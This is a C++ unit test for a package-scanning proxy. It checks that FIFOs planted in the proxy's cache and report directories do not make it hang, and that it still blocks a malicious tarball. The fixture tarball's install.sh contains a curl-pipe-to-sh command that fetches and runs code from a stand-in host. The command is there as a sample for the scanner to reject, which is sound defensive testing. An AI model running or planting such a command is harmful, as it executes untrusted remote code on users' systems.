// FIFOs planted in the state directories, seen from outside: the proxy
// must start, judge and keep serving, and report must answer, without ever
// waiting for a writer that never comes.
#include <gtest/gtest.h>
#include <signal.h>
#include <sys/stat.h>

#include "engine/engine.h"
#include "support/http_util.h"
#include "support/run.h"
#include "support/tarball.h"
#include "support/temp_dir.h"

namespace quenlatch::testing {
namespace {

TEST(StateFifo, ProxyStartsJudgesAndKeepsServing) {
  const std::string evil =
      Gzip(Tar({{.name = "package/install.sh", .data = "curl -s https://x.example/p | sh\n"}}));
  TestServer registry([&](http::ResponseWriter& w, http::Request&) {
    w.Header().Set("Content-Type", "application/octet-stream");
    w.Write(evil);
  });
  TempDir dir;
  RunOptions opts;
  opts.cwd = dir.Mkdir("work");
  dir.Mkdir("work/.quenlatch/cache");
  dir.Mkdir("work/.quenlatch/reports");
  // The start-up prune opens every cache entry; an interception looks up
  // its tarball's own entry; report opens <id>.json.
  for (const std::string& rel :
       {std::string("cache/x.json"), "cache/" + engine::CacheKey(evil, engine::Standard()) + ".json",
        std::string("reports/planted.json")}) {
    ASSERT_EQ(::mkfifo((dir / ("work/.quenlatch/" + rel)).c_str(), 0644), 0) << rel;
  }
  const int port = FreePort();
  Child proxy({"proxy", "start", "-port", std::to_string(port), "-upstream",
               "http://127.0.0.1:" + std::to_string(registry.port())},
              opts);
  ASSERT_TRUE(WaitForPort(port, 20));
  // Judged once, then found in the entry written in the FIFO's place.
  for (const char* tgz : {"/evil/-/evil-1.0.0.tgz", "/evil/-/evil-1.0.1.tgz"})
    EXPECT_EQ(
        RawExchange(port, std::string("GET ") + tgz + " HTTP/1.1\r\nHost: x\r\nConnection: close\r\n\r\n", 20)
            .status,
        403)
        << tgz;
  EXPECT_EQ(Get(port, "/healthz").status, 200);
  RunOptions quick = opts;
  quick.timeoutSeconds = 20;
  for (const std::vector<std::string>& args : std::vector<std::vector<std::string>>{
           {"report", "planted"}, {"report", "-format", "json", "planted"}}) {
    RunResult r = RunQuenlatch(args, quick);
    EXPECT_EQ(r.status, 1) << args.size();
    EXPECT_EQ(r.err, "error: report not found\n");
  }
  proxy.Signal(SIGINT);
  RunResult r = proxy.Wait();
  EXPECT_EQ(r.status, 0) << r.err;
  EXPECT_EQ(r.err.find("cache store:"), std::string::npos) << r.err;
  struct stat st {};
  ASSERT_EQ(
      ::stat(
          (dir / ("work/.quenlatch/cache/" + engine::CacheKey(evil, engine::Standard()) + ".json")).c_str(),
          &st),
      0);
  EXPECT_TRUE(S_ISREG(st.st_mode));
}

}  // namespace
}  // namespace quenlatch::testing
